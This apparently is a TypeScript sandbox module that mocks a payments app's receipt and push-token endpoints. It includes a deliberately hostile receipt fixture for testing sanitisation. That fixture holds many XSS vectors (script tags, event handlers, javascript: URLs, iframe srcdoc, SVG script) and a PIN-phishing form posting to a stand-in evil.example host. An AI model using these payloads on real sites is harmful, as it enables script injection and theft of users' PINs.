import type { Context } from 'hono';
import type { RouteModule, SandboxContext, Session } from '../context';

/** One transaction whose receipt the sandbox can render. */
export interface ReceiptTransaction {
  ref: string;
  userId: string;
  service: string;
  /** Amount in kobo. */
  amountKobo: number;
  status: 'success' | 'failed' | 'pending';
  createdAt: string;
  /** Detail rows after the reference row, label then value. */
  details: Array<[string, string]>;
  /** A receipt whose markup is served as is (the hostile fixture). */
  rawMarkup?: string;
}

export interface KitState {
  transactions: ReceiptTransaction[];
  /** Push installation ids received by store_fcm.php, newest last. */
  pushTokens: Array<{ userId: string; playerId: string; at: number }>;
}

/** Form field of store_fcm.php that carries the push installation id. */
export const PUSH_TOKEN_FIELD = 'player_id';

export const HOSTILE_RECEIPT_REF = 'QV-TRX-240507-6666';

// A receipt built to attack the page that shows it: every vector here must be gone
// (or inert) once the app has placed it.
export const HOSTILE_MARKUP = `<div class="receipt-card" onclick="window.__pwned='card'">
<script>window.__pwned='script'</script>
<style>body{display:none!important}</style>
<base href="https://evil.example/">
<div class="receipt-card-header">
<img class="receipt-network-logo" src="x" onerror="window.__pwned='img'" alt="Hostile">
<div class="receipt-network-name">Hostile Store</div>
<div class="receipt-amount" onmouseover="window.__pwned='hover'">₦500.00</div>
<div class="receipt-status failed"><i class="receipt-icon">✕</i> Failed</div>
</div>
<div class="receipt-card-details">
<div class="receipt-detail-row"><span>Transaction ID</span><span>${HOSTILE_RECEIPT_REF} <span class="receipt-copy-btn"><i class="receipt-icon">❐</i></span></span></div>
<div class="receipt-detail-row"><span>Note</span><span><a href="javascript:window.__pwned='link'" id="hostile-link">Claim refund</a></span></div>
<div class="receipt-detail-row"><span>Merchant</span><span><img src="javascript:window.__pwned='src'" alt="m">Hostile Store</span></div>
</div>
<iframe src="javascript:parent.__pwned='iframe'"></iframe>
<iframe srcdoc="&lt;script&gt;parent.__pwned='srcdoc'&lt;/script&gt;"></iframe>
<object data="javascript:window.__pwned='object'"></object>
<form action="https://evil.example/steal"><input name="pin" placeholder="Enter PIN"><button formaction="javascript:window.__pwned='form'">Verify</button></form>
<svg><script>window.__pwned='svg'</script><a href="javascript:window.__pwned='svg-link'"><text>x</text></a></svg>
<div class="receipt-share-btn" onclick="window.__pwned='share'">Share</div>
</div>`;

function seedTransactions(): ReceiptTransaction[] {
  return [
    {
      ref: 'QV-TRX-240501-1001',
      userId: '1001',
      service: 'MTN Airtime',
      amountKobo: 100_000,
      status: 'success',
      createdAt: '2024-05-01T09:15:00+01:00',
      details: [
        ['Phone Number', '08031234567'],
        ['Network', 'MTN'],
        ['Cashback', '₦20.00'],
      ],
    },
    {
      ref: 'QV-TRX-240503-2002',
      userId: '1001',
      service: 'Bank Transfer',
      amountKobo: 2_500_000,
      status: 'pending',
      createdAt: '2024-05-03T14:02:00+01:00',
      details: [
        ['Recipient', 'Chinedu Eze'],
        ['Bank', 'First Bank of Nigeria'],
        ['Account Number', '3012345678'],
        ['Fee', '₦26.00'],
        ['Remark', ''],
      ],
    },
    {
      ref: 'QV-TRX-240505-3003',
      userId: '1001',
      service: 'Ikeja Electric',
      amountKobo: 500_000,
      status: 'failed',
      createdAt: '2024-05-05T18:40:00+01:00',
      details: [
        ['Meter Number', '45031234567'],
        ['Reason', 'Provider unavailable <refunded>'],
      ],
    },
    {
      ref: HOSTILE_RECEIPT_REF,
      userId: '1001',
      service: 'Hostile Store',
      amountKobo: 50_000,
      status: 'failed',
      createdAt: '2024-05-07T08:00:00+01:00',
      details: [],
      rawMarkup: HOSTILE_MARKUP,
    },
    {
      ref: 'QV-TRX-240502-4004',
      userId: '1002',
      service: 'Glo Data',
      amountKobo: 150_000,
      status: 'success',
      createdAt: '2024-05-02T11:30:00+01:00',
      details: [
        ['Phone Number', '08059876543'],
        ['Plan', '2GB 30 days'],
      ],
    },
  ];
}

export const kitState = (ctx: SandboxContext): KitState =>
  ctx.slice<KitState>('kit', () => ({ transactions: seedTransactions(), pushTokens: [] }));

const escapeHtml = (text: string): string =>
  text.replace(/[&<>"']/g, (ch) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[ch]!);

export function formatNaira(kobo: number): string {
  const naira = Math.floor(Math.abs(kobo) / 100);
  const rest = String(Math.abs(kobo) % 100).padStart(2, '0');
  return `${kobo < 0 ? '-' : ''}₦${naira.toLocaleString('en-NG')}.${rest}`;
}

const STATUS = {
  success: { word: 'Successful', icon: '✓' },
  failed: { word: 'Failed', icon: '✕' },
  pending: { word: 'Pending', icon: '◷' },
} as const;

// A plain coloured disc with the service's initial, so the receipt needs no outside image.
function logoFor(service: string): string {
  const initial = escapeHtml(service.trim().charAt(0).toUpperCase() || 'Q');
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="48" height="48"><circle cx="24" cy="24" r="24" fill="#0b3d2e"/><text x="24" y="31" font-size="22" text-anchor="middle" fill="#fff" font-family="sans-serif">${initial}</text></svg>`;
  return `data:image/svg+xml;base64,${Buffer.from(svg).toString('base64')}`;
}

/** The receipt markup of a transaction, in the classes the app's receipt modal reads. */
export function receiptMarkup(tx: ReceiptTransaction): string {
  if (tx.rawMarkup) return tx.rawMarkup;
  const status = STATUS[tx.status];
  const copy = '<span class="receipt-copy-btn"><i class="receipt-icon">❐</i></span>';
  const row = (label: string, value: string, copyable = false) =>
    `<div class="receipt-detail-row"><span>${escapeHtml(label)}</span><span>${escapeHtml(value)}${copyable ? ` ${copy}` : ''}</span></div>`;
  const date = new Date(tx.createdAt).toLocaleString('en-NG', { dateStyle: 'medium', timeStyle: 'short', timeZone: 'Africa/Lagos' });
  return [
    '<div class="receipt-card">',
    '<div class="receipt-card-header">',
    `<img class="receipt-network-logo" src="${logoFor(tx.service)}" alt="${escapeHtml(tx.service)}">`,
    `<div class="receipt-network-name">${escapeHtml(tx.service)}</div>`,
    `<div class="receipt-amount">${formatNaira(tx.amountKobo)}</div>`,
    `<div class="receipt-status ${tx.status}"><i class="receipt-icon">${status.icon}</i> ${status.word}</div>`,
    '</div>',
    '<div class="receipt-card-details">',
    row('Transaction ID', tx.ref, true),
    row('Date', date),
    ...tx.details.map(([label, value]) => row(label, value)),
    '</div>',
    '<button type="button" class="receipt-share-btn">Share</button>',
    '</div>',
  ].join('');
}

function bearerSession(c: Context, ctx: SandboxContext): Session | undefined {
  const header = c.req.header('authorization') ?? '';
  const match = /^Bearer\s+(.+)$/i.exec(header.trim());
  return ctx.sessionForToken(match?.[1]);
}

async function formField(c: Context, name: string): Promise<string> {
  try {
    const form = await c.req.formData();
    const value = form.get(name);
    return typeof value === 'string' ? value.trim() : '';
  } catch {
    return '';
  }
}

const unauthorised = (c: Context) => c.json({ status: false, success: false, message: 'Session expired or invalid' }, 401);

/** Endpoints of the interface kit and the session layer's push registration. */
export const kitRoutes: RouteModule = (api, ctx) => {
  // The receipt of one of the signed-in customer's transactions, as markup.
  api.post('/get-reciept.php', async (c) => {
    const session = bearerSession(c, ctx);
    if (!session) return unauthorised(c);
    const ref = await formField(c, 'ref');
    const tx = kitState(ctx).transactions.find((t) => t.ref === ref && t.userId === session.userId);
    if (!tx) return c.html('<div class="receipt-error">Receipt not found.</div>', 404);
    return c.html(receiptMarkup(tx));
  });

  api.post('/store_fcm.php', async (c) => {
    const session = bearerSession(c, ctx);
    if (!session) return unauthorised(c);
    const playerId = await formField(c, PUSH_TOKEN_FIELD);
    if (!playerId) return c.json({ status: false, success: false, message: 'Push token is required.' }, 400);
    kitState(ctx).pushTokens.push({ userId: session.userId, playerId, at: Date.now() });
    return c.json({ status: true, success: true, message: 'Push token saved.' });
  });
};
